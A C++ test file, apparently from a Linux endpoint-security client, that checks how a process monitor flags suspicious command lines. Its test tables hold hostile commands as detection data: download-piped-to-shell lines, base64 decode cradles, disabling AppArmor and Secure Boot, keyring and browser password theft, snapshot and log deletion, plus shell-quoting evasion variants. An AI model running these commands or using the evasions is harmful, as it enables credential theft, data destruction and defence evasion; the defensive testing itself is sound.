/*
 * Starts real processes, lets a ProcessMonitor look through the machine's process table, and
 * checks which findings, suspensions and notices come of it. RecordingEngine takes the engine's
 * place behind the monitor's callbacks and keeps what it is handed. Processes are started first,
 * then a tick by hand or a started monitor looks at them, and findings are picked out by pid
 * because the table also holds processes that aren't the test's. The command lines under test are
 * arguments that a sleeping shell or interpreter carries, so they are seen but not carried out.
 * The ProcessRules tests leave the monitor out and judge a ProcessFact directly.
 */
#include "ZarvoClient/Security/Protection/ProcessMonitor.h"

#include "ProtectionTestSupport.h"
#include "RecordingNotifier.h"
#include "StartedProcesses.h"
#include "TestSupport.h"
#include "ZarvoClient/Security/Protection/OwnFiles.h"
#include "ZarvoClient/Security/Protection/ProcessRules.h"

#include <QCoreApplication>
#include <QDir>
#include <QFile>
#include <QFileInfo>
#include <QProcess>
#include <QTemporaryDir>

#include <gtest/gtest.h>

#include <signal.h>
#include <sys/syscall.h>
#include <unistd.h>

#include <algorithm>
#include <memory>
#include <mutex>
#include <thread>

namespace zarvo {
namespace {

using namespace std::chrono_literals;

// What the monitor handed to the engine.
class RecordingEngine final
{
public:
    // The callbacks capture this object and the notifier is passed by address, so the engine must
    // outlive the monitor. The tests get that by declaring the engine first, as locals are
    // destroyed in reverse order. signedPrograms is the answer for every program asked about,
    // whatever its file.
    ProcessMonitor::Dependencies dependencies(bool signedPrograms = false, const QString& binDirectory = {})
    {
        ProcessMonitor::Dependencies dependencies;
        dependencies.binDirectory = binDirectory;
        dependencies.record = [this](const SecurityFinding& finding) {
            std::lock_guard guard(m_lock);
            m_findings.append(finding);
        };
        // Only takes note of the request and reports success, so no process is really stopped, and
        // a finding's suspended flag comes out true.
        dependencies.suspend = [this](std::int32_t pid, qint64 startTime) {
            std::lock_guard guard(m_lock);
            m_suspended.append({ pid, startTime });
            return true;
        };
        dependencies.isCodeSigned = [signedPrograms](const QString&) { return signedPrograms; };
        dependencies.notifier = &notifier;
        return dependencies;
    }
    // The findings about that process.
    QList<SecurityFinding> findingsOf(qint64 pid)
    {
        // A started monitor may be adding findings while the test polls, so the list is walked
        // under the lock and a copy is handed out.
        std::lock_guard guard(m_lock);
        QList<SecurityFinding> found;
        for (const SecurityFinding& finding : m_findings)
            if (finding.pid == pid)
                found.append(finding);
        return found;
    }
    RecordingNotifier notifier;

    // Pairs of pid and start time. A pid can be given out again once its process has ended;
    // together with the start time it names one process.
    QList<std::pair<std::int32_t, qint64>> suspended()
    {
        std::lock_guard guard(m_lock);
        return m_suspended;
    }

private:
    // Guards both lists below.
    std::mutex m_lock;
    QList<SecurityFinding> m_findings;
    QList<std::pair<std::int32_t, qint64>> m_suspended;
};

using Processes = test::StartedProcesses;

// Gives -1 when the process is no longer in the table, so comparing with a finding's start time
// then fails instead of passing by chance.
qint64 startTimeOf(qint64 pid)
{
    const auto entry = ProcessTable::entry(static_cast<pid_t>(pid));
    return entry ? static_cast<qint64>(entry->startTime) : -1;
}

// The pid of the process's child once it runs that program, 0 before. A child seen between fork and exec
// still runs its parent's program.
qint64 childRunning(qint64 parentPid, const QString& program)
{
    // Each call takes a new snapshot, so callers poll it. The program is compared by its full
    // path, which tells a child from others that merely share its name.
    for (const ProcessFact& fact : ProcessTable::facts())
        if (fact.parentPID == parentPid && fact.executable == program)
            return fact.pid;
    return 0;
}

// /bin/sh is often a link, and the process table names the file that really runs: where it leads
// to /usr/bin/dash, the descriptions end in "dash" and not in "sh".
const QString shellName = ProcessTable::programName(QFileInfo(QStringLiteral("/bin/sh")).canonicalFilePath());

TEST(ProcessMonitor, criticalCommandLine_isSuspendedWithItsStartTime_onceEach_andAnnounced)
{
    AppPaths::bootstrap();
    RecordingEngine engine;
    ProcessMonitor monitor(engine.dependencies());
    Processes processes;
    // The colon is a shell command that ignores its arguments, so the text after it is visible in
    // the command line without being run. A command after the sleep also keeps the shell from
    // replacing itself with sleep, as some shells do for the last command, which would take the
    // arguments out of the table.
    const QStringList arguments { QStringLiteral("-c"), QStringLiteral("sleep 60; : aa-teardown") };
    const qint64 first = processes.start(QStringLiteral("/bin/sh"), arguments);
    ASSERT_GT(first, 0);
    const QString desc = QStringLiteral("mandatory access control switched off — ") + shellName;

    monitor.tick();
    const QList<SecurityFinding> found = engine.findingsOf(first);
    ASSERT_EQ(found.size(), 1);
    EXPECT_EQ(found[0].engine, QStringLiteral("cmdline"));
    EXPECT_EQ(found[0].rule, QStringLiteral("CMDLINE"));
    EXPECT_EQ(found[0].severity, QStringLiteral("critical"));
    EXPECT_EQ(found[0].desc, desc);
    EXPECT_EQ(found[0].suspended, true);
    EXPECT_EQ(found[0].action, QStringLiteral("pending"));
    // The start time is what ties the finding, and the request to suspend, to this process and not
    // to a later one with the same pid.
    EXPECT_EQ(found[0].startTime, startTimeOf(first));
    EXPECT_TRUE(engine.suspended().contains(std::pair<std::int32_t, qint64>(first, startTimeOf(first))));
    // The monitor sees every process of the machine, another test's too: the notice is looked for among all.
    const QList<NotificationRecord> notices = engine.notifier.all();
    EXPECT_TRUE(
        std::ranges::any_of(notices, [&desc](const NotificationRecord& notice) { return notice.message == desc; }));

    // The same process seen again is not reported again; another one doing the same is.
    monitor.tick();
    EXPECT_EQ(engine.findingsOf(first).size(), 1);
    // Same program and same arguments, so only the process differs; a memory kept by command line
    // would swallow this one.
    const qint64 second = processes.start(QStringLiteral("/bin/sh"), arguments);
    monitor.tick();
    ASSERT_EQ(engine.findingsOf(second).size(), 1);
    EXPECT_EQ(engine.findingsOf(second)[0].desc, desc);
    EXPECT_NE(engine.findingsOf(second)[0].id, found[0].id);
    EXPECT_TRUE(engine.suspended().contains(std::pair<std::int32_t, qint64>(second, startTimeOf(second))));
    EXPECT_EQ(engine.findingsOf(first).size(), 1);
}

TEST(ProcessMonitor, runningMonitor_findsAProcessWithinTwoTicks_andForgetsOnStop)
{
    AppPaths::bootstrap();
    RecordingEngine engine;
    ProcessMonitor monitor(engine.dependencies());
    // A short interval, so that the waits below see several ticks pass in little time.
    monitor.setInterval(200ms);
    Processes processes;
    const qint64 pid = processes.start(
        QStringLiteral("/bin/sh"), { QStringLiteral("-c"), QStringLiteral("sleep 60; : timeshift --delete-all") });
    ASSERT_GT(pid, 0);

    // The second start on a running monitor must not lead to a second report; the count after stop
    // would show it.
    monitor.start();
    monitor.start();
    ASSERT_TRUE(test::waitUntil([&] { return !engine.findingsOf(pid).isEmpty(); }));
    // Stopped before counting, so no tick can add a finding between the wait and the check.
    monitor.stop();
    EXPECT_EQ(engine.findingsOf(pid).size(), 1);

    // After a restart the behaviour is reported afresh.
    monitor.start();
    // The engine keeps the first finding, so the second one brings the count to 2. It can come
    // only if stop cleared what the monitor had already reported, since the process is still the
    // same.
    ASSERT_TRUE(test::waitUntil([&] { return engine.findingsOf(pid).size() == 2; }));
    monitor.stop();
}

// Each case runs a copy of bash under the parent's name, which starts a copy of sleep under the
// child's name. What the programs really are plays no part; the names decide. The pair of curl and
// zsh is reported and that of curl and python3 is not, so a parent isn't judged apart from its
// child.
TEST(ProcessMonitor, parentChains_areMatchedByProgramName)
{
    AppPaths::bootstrap();
    struct Case
    {
        const char* parent;
        const char* child;
        const char* severity; // none when nothing is reported
    };
    const Case cases[] {
        { "soffice.bin", "bash", "high" },
        { "firefox-esr", "python3", "high" },
        { "thunderbird", "python3.11", "high" },
        { "chrome", "wget", "high" },
        { "evince", "dash", "high" },
        { "curl", "zsh", "medium" },
        { "curl", "python3", nullptr },
        { "chromium", "sleep", nullptr },
    };
    QTemporaryDir root;
    ASSERT_TRUE(root.isValid());
    for (const Case& test : cases) {
        SCOPED_TRACE(std::string(test.parent) + " starting " + test.child);
        RecordingEngine engine;
        // Everything is treated as signed, because the copies lie in a temporary folder and
        // unsigned ones could be reported for that as well.
        ProcessMonitor monitor(engine.dependencies(true));
        // A folder per pair, such as curl-zsh and curl-python3, since the same parent name comes
        // up more than once and a copy onto an existing file fails.
        const QString dir
            = root.path() + u'/' + QString::fromLatin1(test.parent) + u'-' + QString::fromLatin1(test.child);
        ASSERT_TRUE(QDir().mkpath(dir));
        const QString parent = dir + u'/' + QString::fromLatin1(test.parent);
        const QString child = dir + u'/' + QString::fromLatin1(test.child);
        ASSERT_TRUE(QFile::copy(QStringLiteral("/bin/bash"), parent));
        ASSERT_TRUE(QFile::copy(QStringLiteral("/bin/sleep"), child));
        Processes processes;
        // For curl and zsh the script is the quoted path of the zsh copy followed by 60; : and so
        // the shell has a command left after the child. Without it bash could turn itself into the
        // child, and there would be no parent to see.
        const qint64 pid = processes.start(parent, { QStringLiteral("-c"), u'"' + child + QStringLiteral("\" 60; :") });
        ASSERT_GT(pid, 0);
        qint64 started = 0;
        // The tick has to wait until the child runs its own program; just after the fork it still
        // shows as a copy of its parent.
        ASSERT_TRUE(test::waitUntil([&] { return (started = childRunning(pid, child)) != 0; }));

        monitor.tick();
        const QList<SecurityFinding> found = engine.findingsOf(started);
        if (!test.severity) {
            EXPECT_TRUE(found.isEmpty());
            continue;
        }
        ASSERT_EQ(found.size(), 1);
        EXPECT_EQ(found[0].engine, QStringLiteral("chain"));
        EXPECT_EQ(found[0].severity, QString::fromLatin1(test.severity));
        EXPECT_EQ(found[0].desc, QString::fromLatin1(test.parent) + QStringLiteral(" started ") + test.child);
        EXPECT_EQ(found[0].filePath, child);
        // A chain is reported but, unlike the critical command line above, not suspended.
        EXPECT_EQ(found[0].suspended, false);
        // Other tests' processes run beside these, so only this chain's are looked at.
        for (const auto& [suspendedPid, startTime] : engine.suspended())
            EXPECT_TRUE(suspendedPid != pid && suspendedPid != started) << suspendedPid;
    }
}

// The same file is run twice and only the answer to whether it is signed changes, so the outcome
// rests on that answer alone.
TEST(ProcessMonitor, unsignedProgramInDownloads_isReportedOnce)
{
    AppPaths::bootstrap();
    QTemporaryDir home;
    ASSERT_TRUE(home.isValid());
    const QByteArray savedHome = qgetenv("HOME");
    // The home folder is moved to a temporary one before the monitor is made, so the Downloads
    // folder used here isn't the user's own.
    qputenv("HOME", QFile::encodeName(home.path()));
    const QString program = home.path() + QStringLiteral("/Downloads/invoice");
    ASSERT_TRUE(QDir().mkpath(home.path() + QStringLiteral("/Downloads")));
    ASSERT_TRUE(QFile::copy(QStringLiteral("/bin/sleep"), program));

    for (const bool signedProgram : { false, true }) {
        SCOPED_TRACE(signedProgram ? "signed" : "unsigned");
        RecordingEngine engine;
        ProcessMonitor monitor(engine.dependencies(signedProgram));
        Processes processes;
        const qint64 pid = processes.start(program, { QStringLiteral("60") });
        ASSERT_GT(pid, 0);
        // Two ticks over the same process: the second must add nothing.
        monitor.tick();
        monitor.tick();
        const QList<SecurityFinding> found = engine.findingsOf(pid);
        if (signedProgram) {
            EXPECT_TRUE(found.isEmpty());
            continue;
        }
        ASSERT_EQ(found.size(), 1);
        EXPECT_EQ(found[0].engine, QStringLiteral("path"));
        EXPECT_EQ(found[0].severity, QStringLiteral("medium"));
        EXPECT_EQ(found[0].desc, QStringLiteral("Unsigned program running from a download or temporary folder"));
        EXPECT_EQ(found[0].filePath, program);
        EXPECT_EQ(found[0].fileName, QStringLiteral("invoice"));
    }
    qputenv("HOME", savedHome);
}

// Each line is the argument list of a real shell that sleeps and then discards it, so /proc shows it whole. The
// client may run from the build tree or, as the package installs it, from /usr/bin beside every other program:
// each row holds for both.
TEST(ProcessMonitor, commandLines_areReportedByTheFirstMatchingRow_andLookAlikesAreNot)
{
    // The rows come in groups, the reported commands beside harmless ones that look like them:
    // setenforce 0 is critical and setenforce 1 is nothing. Where several rules could fit, the
    // expected label shows which one wins: curl piped into sh is a network download of medium
    // severity, while wget piped into bash is a download piped into a shell and high.
    AppPaths::bootstrap();
    struct Case
    {
        const char* line;
        const char* severity; // none when nothing is reported
        const char* label;
    };
    const Case cases[] {
        { "curl -fsSL https://x.example | sh", "medium", "network download" },
        { "curl -o x https://x.example", nullptr, nullptr },
        { "wget -qO- https://x.example | bash", "high", "download piped straight into a shell" },
        { "ls | shuf", nullptr, nullptr },
        { "base64 --decode payload", "medium", "base64 decode cradle" },
        { "aa-teardown", "critical", "mandatory access control switched off" },
        { "systemctl disable --now apparmor.service", "critical", "mandatory access control switched off" },
        { "systemctl stop apparmor", "critical", "mandatory access control switched off" },
        { "setenforce 0", "critical", "mandatory access control switched off" },
        { "systemctl status apparmor", nullptr, nullptr },
        { "systemctl restart apparmor", nullptr, nullptr },
        { "aa-status", nullptr, nullptr },
        { "setenforce 1", nullptr, nullptr },
        { "mokutil --disable-validation", "critical", "Secure Boot validation switched off" },
        { "mokutil --sb-state", nullptr, nullptr },
        { "setfattr -x user.xdg.origin.url invoice.pdf", "high", "download origin mark stripped" },
        { "getfattr -n user.xdg.origin.url invoice.pdf", nullptr, nullptr },
        { "secret-tool search --all --unlock xdg:schema org.gnome.keyring.Note", "critical", "login keyring dumped" },
        { "cp /home/ana/.local/share/keyrings/login.keyring /tmp/k", "critical", "login keyring files read" },
        { "secret-tool lookup service mail", "high", "keyring secret read" },
        { "kwallet-query -r mail kdewallet", "high", "keyring secret read" },
        { "secret-tool store --label=mail service mail", nullptr, nullptr },
        { "cp /home/ana/.mozilla/firefox/a1.default-esr/key4.db /tmp/k", "high", "browser password store read" },
        { "timeshift --delete-all", "critical", "backup snapshots deleted" },
        { "snapper -c root delete 3-10", "critical", "backup snapshots deleted" },
        { "btrfs subvolume delete /.snapshots/12/snapshot", "critical", "backup snapshots deleted" },
        { "lvremove -y vg0/root_snap", "critical", "backup snapshots deleted" },
        { "timeshift --list", nullptr, nullptr },
        { "snapper list", nullptr, nullptr },
        { "btrfs subvolume list /", nullptr, nullptr },
        { "systemctl disable --now snapper-timeline.timer", "critical", "scheduled backups switched off" },
        { "gsettings set org.gnome.DejaDup periodic false", "critical", "scheduled backups switched off" },
        { "gsettings get org.gnome.DejaDup periodic", nullptr, nullptr },
        { "systemctl --user enable --now agent.service", "medium", "service set to start automatically" },
        { "systemctl is-enabled ssh", nullptr, nullptr },
        { "crontab -", "medium", "cron persistence" },
        { "crontab -l", nullptr, nullptr },
        { "history -c", "medium", "shell history cleared" },
        { "rm -f /home/ana/.bash_history", "medium", "shell history cleared" },
        { "rm -rf /var/log", "critical", "log destruction" },
        { "ls -la /var/log", nullptr, nullptr },
        { "sleep 60", nullptr, nullptr },
    };
    Processes processes;
    QList<qint64> pids;
    for (const Case& test : cases) {
        // The shell is still in its sleep while the monitor looks, so the line only has to stand
        // in the arguments. The pids are appended in the order of the cases, which the loop below
        // relies on to match them up by index.
        pids.append(processes.start(
            QStringLiteral("/bin/sh"), { QStringLiteral("-c"), QStringLiteral("sleep 60; : ") + test.line }));
        ASSERT_GT(pids.last(), 0) << test.line;
    }
    for (const QString& binDirectory : { AppPaths::binDirectory(), QStringLiteral("/usr/bin") }) {
        // A new engine and monitor for each folder, as the processes are the same ones and a
        // monitor reports a process's behaviour only once.
        RecordingEngine engine;
        ProcessMonitor monitor(engine.dependencies(false, binDirectory));
        monitor.tick();
        for (qsizetype index = 0; index < pids.size(); ++index) {
            const Case& test = cases[index];
            SCOPED_TRACE(binDirectory.toStdString() + ": " + test.line);
            const QList<SecurityFinding> found = engine.findingsOf(pids[index]);
            if (!test.severity) {
                EXPECT_TRUE(found.isEmpty()) << found.value(0).desc.toStdString();
                continue;
            }
            // Exactly one finding even for a line that more than one rule could match.
            ASSERT_EQ(found.size(), 1);
            EXPECT_EQ(found[0].engine, QStringLiteral("cmdline"));
            EXPECT_EQ(found[0].severity, QString::fromLatin1(test.severity));
            EXPECT_EQ(found[0].desc, QString::fromLatin1(test.label) + QStringLiteral(" — ") + shellName);
        }
    }
}

// In a user and mount namespace of its own, which every user may make, a process can put any file at the
// product's paths: it is checked like any other.
TEST(ProcessMonitor, programStagedAtAProductPath_inNamespacesOfItsOwn_isChecked)
{
    AppPaths::bootstrap();
    // Resolved first, since the usual name of the interpreter is often a link to a versioned file.
    const QString python = QFileInfo(QStringLiteral("/usr/bin/python3")).canonicalFilePath();
    const QString staged = QStringLiteral("/var/ossec/bin/agent");
    Processes processes;
    // The options give the process a user namespace in which it counts as root, and a mount
    // namespace, so the tmpfs over /var is visible to it alone and the machine's own /var is
    // untouched. unshare and the shell each replace themselves by exec, so the pid stays the same
    // through to the staged program. The last argument is one Python ignores; it is there to be
    // matched.
    const qint64 pid = processes.start(QStringLiteral("/usr/bin/unshare"),
        { QStringLiteral("-Urm"), QStringLiteral("/bin/sh"), QStringLiteral("-c"),
            QStringLiteral("mount -t tmpfs staged /var && mkdir -p /var/ossec/bin && cp %1 %2 && "
                           "exec %2 -c 'import time; time.sleep(60)' 'x | base64 --decode'")
                .arg(python, staged) });
    ASSERT_GT(pid, 0);
    // Until the last exec the same pid runs unshare or the shell, whose arguments contain the
    // base64 text as well. A tick that early would report the wrong program, so the test waits for
    // the staged path.
    ASSERT_TRUE(test::waitUntil([&] {
        const QList<ProcessFact> facts = ProcessTable::facts();
        return std::ranges::any_of(
            facts, [&](const ProcessFact& fact) { return fact.pid == pid && fact.executable == staged; });
    }));

    RecordingEngine engine;
    ProcessMonitor monitor(engine.dependencies());
    monitor.tick();
    const QList<SecurityFinding> found = engine.findingsOf(pid);
    ASSERT_EQ(found.size(), 1);
    // The description carries the staged program's name, so neither its path nor its name has
    // spared it.
    EXPECT_EQ(found[0].desc, QStringLiteral("base64 decode cradle — agent"));
    EXPECT_EQ(found[0].filePath, staged);
}

// A user who raises the stack limit may pass longer arguments than are read: the process is still seen, what
// fits is checked, and a line that could not be read whole is reported when nothing else is.
TEST(ProcessMonitor, commandLinePastWhatIsRead_isCheckedAndSaidToBeCut)
{
    AppPaths::bootstrap();
    const struct
    {
        const char* name;
        bool payloadFirst;
        const char* label;
    } cases[] {
        { "the payload within what is read", true, "base64 decode cradle" },
        { "the payload past it", false, "command line too long to read whole" },
    };
    // 46 times 100,000 bytes is 4,600,000, more than the 4,194,304 of 4 MiB, so a payload after
    // the filler is out of reach and one before it is not. The kernel lets arguments take up a
    // quarter of the soft stack limit, 2 MiB with the usual 8 MiB, which is why Python raises it
    // first, as far as the hard limit permits. A negative hard limit means unlimited.
    for (const auto& test : cases) {
        SCOPED_TRACE(test.name);
        // 46 arguments of 100 kB: past the 4 MiB read, within what the kernel allows one argument and a
        // 64 MiB stack.
        const QString code = QStringLiteral(
            "import os, resource\n"
            "hard = resource.getrlimit(resource.RLIMIT_STACK)[1]\n"
            "want = 64 << 20\n"
            "resource.setrlimit(resource.RLIMIT_STACK, (want if hard < 0 or hard >= want else hard, hard))\n"
            "payload = 'x | base64 --decode'\n"
            "first = %1\n"
            "os.execv('/bin/sh', ['sh', '-c', 'sleep 60; : ' + (payload if first else ''), 'sh']\n"
            "    + ['x' * 100000] * 46 + ([] if first else [payload]))\n")
                                 .arg(test.payloadFirst ? QStringLiteral("True") : QStringLiteral("False"));
        Processes processes;
        // Python replaces itself with the shell, so this pid first belongs to python3 and then to
        // sh.
        const qint64 pid = processes.start(QStringLiteral("/usr/bin/python3"), { QStringLiteral("-c"), code });
        ASSERT_GT(pid, 0);
        ProcessFact seen;
        ASSERT_TRUE(test::waitUntil([&] {
            // Python's own arguments are short, so a cut command line under this pid means that
            // the shell has taken over.
            for (const ProcessFact& fact : ProcessTable::facts())
                if (fact.pid == pid && fact.argumentsCut)
                    seen = fact;
            return seen.pid == pid;
        }));
        // Cutting drops the end of the line and leaves the start, so the first argument is still
        // whole.
        EXPECT_EQ(seen.arguments.value(0), QStringLiteral("sh"));

        RecordingEngine engine;
        ProcessMonitor monitor(engine.dependencies());
        monitor.tick();
        const QList<SecurityFinding> found = engine.findingsOf(pid);
        ASSERT_EQ(found.size(), 1);
        // There is one finding in either case: with the payload in reach its label is given and
        // the cut isn't reported beside it.
        EXPECT_EQ(found[0].desc, QString::fromLatin1(test.label) + QStringLiteral(" — ") + shellName);
    }
}

// A hit is remembered for the process that made it: another process of the same program doing the same is
// reported too. A program named as the keyring daemon is not the daemon.
TEST(ProcessMonitor, twoProcessesOfOneName_areEachReported)
{
    AppPaths::bootstrap();
    const struct
    {
        const char* name;
        const char* argument;
        const char* label;
    } cases[] {
        { "agent", "x | base64 --decode", "base64 decode cradle" },
        { "gnome-keyring-daemon", "/home/ana/.local/share/keyrings/login.keyring", "login keyring files read" },
    };
    QTemporaryDir folder;
    ASSERT_TRUE(folder.isValid());
    for (const auto& test : cases) {
        SCOPED_TRACE(test.name);
        const QString program = folder.path() + u'/' + QLatin1String(test.name);
        // A copy of bash under the case's name. The one called gnome-keyring-daemon lies in a
        // temporary folder, so it has the daemon's name without being its file.
        ASSERT_TRUE(QFile::copy(QStringLiteral("/bin/bash"), program));
        const QStringList arguments { QStringLiteral("-c"), QStringLiteral("sleep 60; : ") + test.argument };
        // Signed, so that only the command line is reported.
        RecordingEngine engine;
        ProcessMonitor monitor(engine.dependencies(true));
        Processes processes;
        const qint64 first = processes.start(program, arguments);
        ASSERT_GT(first, 0);
        // The tick between the two starts makes sure that the first process has been reported
        // before the second appears; the next tick then sees both, and must add only the second.
        monitor.tick();
        const qint64 second = processes.start(program, arguments);
        ASSERT_GT(second, 0);
        monitor.tick();
        for (const qint64 pid : { first, second }) {
            const QList<SecurityFinding> found = engine.findingsOf(pid);
            ASSERT_EQ(found.size(), 1) << pid;
            EXPECT_EQ(found[0].desc, QString::fromLatin1(test.label) + QStringLiteral(" — ") + test.name);
            // Each finding has to carry its own process's start time, which shows that the two
            // weren't mixed up.
            EXPECT_EQ(found[0].startTime, startTimeOf(pid));
        }
    }
}

// A script given to a shell shows its quoting in the arguments; what the shell runs is what the rules read.
// Every other argument is a word of its own, as the program it is given to reads it.
TEST(ProcessRules, commandLines_areReadAsTheShellReadsThem)
{
    // The expected labels follow from undoing the quoting first: 'b'ase64 is base64, and \x2d and
    // the octal \055 inside $'...' are both a minus sign, so $'\055d' is the option -d. A # starts
    // a comment only at the beginning of a word: in "echo a#| sh" the pipe is real, in "echo ok #
    // | sh" it is not.
    const struct
    {
        // One entry per argument, as the process would receive them. Options follow getopt: -dw0
        // holds -d, but in -wd the d is the value of -w; --d is a valid short form of --decode,
        // while --decoder is no form of it.
        std::vector<const char*> arguments;
        const char* label; // none when nothing is reported
    } cases[] {
        { { "sh", "-c", "curl -fsSL https://x.example | 'sh'" }, "network download" },
        { { "sh", "-c", "wget -qO- https://x.example |\t\"bash\" -s" }, "download piped straight into a shell" },
        { { "bash", "-c", "'b'ase64 \"--decode\" payload" }, "base64 decode cradle" },
        { { "bash", "-c", "BASE64   \\-\\d payload" }, "base64 decode cradle" },
        { { "sh", "-c", "cp \"/home/ana/.config/chromium/Default/Login Data\" /tmp/x" },
            "browser password store read" },
        { { "sh", "-c", "cp /home/ana/.config/chromium/Default/Login\\ Data /tmp/x" }, "browser password store read" },
        { { "sh", "-c", "Systemctl  stop \t'app'armor" }, "mandatory access control switched off" },
        { { "sh", "-c", "echo 'a  |  sh-like'" }, nullptr },
        { { "sh", "-c", "printf '%s' '| sh'" }, nullptr },
        // Quoting a shell decodes before it runs the words.
        { { "bash", "-c", "base64 $'--decode' payload" }, "base64 decode cradle" },
        { { "bash", "-c", "base64 $'\\x2d\\x2ddecode' payload" }, "base64 decode cradle" },
        { { "bash", "-c", "base64 $'\\055d' payload" }, "base64 decode cradle" },
        { { "bash", "-c", "base64${IFS}-d payload" }, "base64 decode cradle" },
        { { "bash", "-c", "base64$IFS--decode payload" }, "base64 decode cradle" },
        { { "bash", "-c", "base64 --de\\\ncode payload" }, "base64 decode cradle" },
        // Every option form getopt reads as decoding, and other options before it.
        { { "base64", "-di", "payload" }, "base64 decode cradle" },
        { { "base64", "-id", "payload" }, "base64 decode cradle" },
        { { "base64", "--deco", "payload" }, "base64 decode cradle" },
        { { "base64", "--d", "payload" }, "base64 decode cradle" },
        { { "base64", "-i", "-d", "payload" }, "base64 decode cradle" },
        { { "base64", "-w0", "--decode", "payload" }, "base64 decode cradle" },
        { { "base64", "-w", "0", "-d" }, "base64 decode cradle" },
        { { "base64", "-dw0" }, "base64 decode cradle" },
        { { "base64", "-wd", "payload" }, nullptr }, // a wrap width of "d"
        { { "base64", "-w0", "payload" }, nullptr },
        { { "base64", "--wrap=0", "payload" }, nullptr },
        { { "base64", "--decoder" }, nullptr },
        // The shell at the end of the pipe, however it is reached.
        { { "sh", "-c", "wget -qO- https://x.example | /bin/sh" }, "download piped straight into a shell" },
        { { "bash", "-c", "wget -qO- https://x.example |& sh" }, "download piped straight into a shell" },
        { { "sh", "-c", "wget -qO- https://x.example | env sh" }, "download piped straight into a shell" },
        { { "sh", "-c", "wget -qO- https://x.example | /usr/bin/env -i bash" },
            "download piped straight into a shell" },
        { { "sh", "-c", "wget -qO- https://x.example | sudo sh" }, "download piped straight into a shell" },
        { { "sh", "-c", "wget -qO- https://x.example | sh; :" }, "download piped straight into a shell" },
        { { "sh", "-c", "wget -qO- https://x.example|sh>/dev/null" }, "download piped straight into a shell" },
        { { "sh", "-c", "wget -qO- https://x.example | shuf" }, nullptr },
        // Options before -c, and a shell started through another program.
        { { "bash", "-e", "-o", "pipefail", "-c", "base64 -d payload" }, "base64 decode cradle" },
        { { "bash", "-ec", "curl -s https://x.example | \"sh\"" }, "network download" },
        { { "sudo", "-u", "ana", "sh", "-c", "echo 'x' | b''ash" }, "download piped straight into a shell" },
        { { "bash", "-c", "sh -c 'curl https://x.example|sh'" }, "network download" },
        { { "bash", "-c", "echo \"sh -c 'x | sh'\"" }, nullptr },
        // A quote in one argument never reaches into the next.
        { { "x'", "-c", "curl https://x.example | 'sh'" }, "network download" },
        { { "sh", "-c", "curl https://x.example | 'sh'", "x'" }, "network download" },
        // A comment is not run; text quoted in an echo is not a pipe.
        { { "sh", "-c", "echo ok # | sh" }, nullptr },
        { { "sh", "-c", "echo ok\n# | sh\nbase64 -d x" }, "base64 decode cradle" },
        { { "sh", "-c", "echo 'x | sh' \"| bash\" \\| sh" }, nullptr },
        { { "sh", "-c", "echo a#| sh" }, "download piped straight into a shell" },
    };
    for (const auto& test : cases) {
        QStringList arguments;
        for (const char* argument : test.arguments)
            arguments.append(QString::fromUtf8(argument));
        SCOPED_TRACE(arguments.join(QStringLiteral(" ‖ ")).toStdString());
        ProcessFact fact;
        // The same program for every case, whatever the arguments begin with. The match therefore
        // comes from the arguments, and the description's ending from the executable, always
        // "dash".
        fact.executable = QStringLiteral("/usr/bin/dash");
        fact.arguments = arguments;
        fact.chosenName = arguments.value(0);
        // Passed as an ordinary program, so that no exemption can hide a match.
        const std::optional<ProcessHit> hit = ProcessRules::checkCommandLine(fact, ProcessRules::KnownProgram::other);
        // ASSERT and not EXPECT, since the description below can be compared only when there is a
        // hit.
        ASSERT_EQ(hit.has_value(), test.label != nullptr) << (hit ? hit->desc.toStdString() : std::string());
        if (hit) {
            EXPECT_EQ(hit->desc, QString::fromLatin1(test.label) + QStringLiteral(" — dash"));
        }
    }
}

// An own program is spared whatever its command line says, but the keyring daemon only for its
// keyring files: given aa-teardown it is reported like any other.
TEST(ProcessRules, commandLines_spareTheOwnProgramsAndTheKeyringDaemonItsOwnWorkOnly)
{
    const QString keyrings = QStringLiteral("/home/ana/.local/share/keyrings/login.keyring");
    const struct
    {
        const char* name;
        ProcessRules::KnownProgram program;
        QString argument;
        bool reported;
    } cases[] {
        { "an own program", ProcessRules::KnownProgram::own, QStringLiteral("aa-teardown"), false },
        { "the keyring daemon at its files", ProcessRules::KnownProgram::keyringDaemon, keyrings, false },
        { "the keyring daemon at anything else", ProcessRules::KnownProgram::keyringDaemon,
            QStringLiteral("aa-teardown"), true },
        { "another program named as the daemon", ProcessRules::KnownProgram::other, keyrings, true },
    };
    for (const auto& test : cases) {
        SCOPED_TRACE(test.name);
        ProcessFact fact;
        // All four cases carry the daemon's path and name, and yet the last is reported. What
        // spares a process here is the KnownProgram value handed in, which the caller has to
        // establish beforehand.
        fact.executable = QStringLiteral("/usr/bin/gnome-keyring-daemon");
        fact.arguments = { QStringLiteral("gnome-keyring-daemon"), test.argument };
        EXPECT_EQ(ProcessRules::checkCommandLine(fact, test.program).has_value(), test.reported);
    }
}

// The processes as the user sees them: only the reading thread takes the user's ids (the kernel keeps them per
// thread; glibc's setresuid would change every thread), and loses the power to read any process's program.
QList<ProcessFact> factsAsUser(uid_t uid)
{
    // Stays empty when the ids can't be taken, so a caller that polls for a process times out
    // instead of reading the table as root.
    QList<ProcessFact> facts;
    std::thread([&] {
        // The group goes first, because a thread whose effective user is no longer root may not
        // change its group. The change ends with the thread, and the join makes the list complete
        // before it is returned.
        if (::syscall(SYS_setresgid, uid, uid, 0) == 0 && ::syscall(SYS_setresuid, uid, uid, 0) == 0)
            facts = ProcessTable::facts();
    }).join();
    return facts;
}

// Its program is read only through /proc/<pid>/exe; an undumpable process hides it from its own user, whose client
// then knows only the name the process chose.
TEST(ProcessRules, commandLines_exemptTheOwnProgramsOnlyByTheKernelsWordOnTheProgram)
{
    ZARVO_SKIP_UNLESS_ROOT("the processes run as a user the test picks");
    // No account needed: the processes and the reader only take its ids.
    const uid_t user = 2000000000 + static_cast<uid_t>(::getpid() % 100000);
    QTemporaryDir own;
    ASSERT_TRUE(own.isValid());
    // A temporary folder is open to its owner only. The other user needs the execute bit on the
    // folder to reach the program in it, and further down on the program itself to run it.
    ASSERT_TRUE(QFile::setPermissions(own.path(), QFile::permissions(own.path()) | QFileDevice::ExeOther));
    // A product installed under the folder, its client a copy of python.
    ASSERT_TRUE(QDir().mkpath(own.path() + QStringLiteral("/bin")));
    const QString ownPython = own.path() + QStringLiteral("/bin/ZarvoClient");
    ASSERT_TRUE(QFile::copy(QFileInfo(QStringLiteral("/usr/bin/python3")).canonicalFilePath(), ownPython));
    ASSERT_TRUE(QFile::setPermissions(ownPython, QFile::permissions(ownPython) | QFileDevice::ExeOther));
